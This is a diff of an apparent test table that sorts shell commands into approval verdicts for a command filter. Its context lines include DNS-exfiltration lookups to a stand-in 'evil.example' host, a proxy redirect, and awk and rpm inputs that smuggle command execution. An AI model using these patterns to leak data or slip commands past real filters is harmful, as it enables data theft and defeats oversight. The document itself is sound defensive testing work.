@@ -222,7 +222,8 @@ const verdicts: Record<string, string> = {
     x=$(cat /etc/hosts); echo $x
     nice "-n 5" touch ls
     rpm -q --qf '%{summary:expand}' x
-    rpm -qf '%(touch x)'`,
+    rpm -qf '%(touch x)'
+    netstat -t`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -350,6 +351,7 @@ const verdicts: Record<string, string> = {
     dig localhost/c2VjcmV0.evil.example
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
+    lsof -i :40001,40007
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
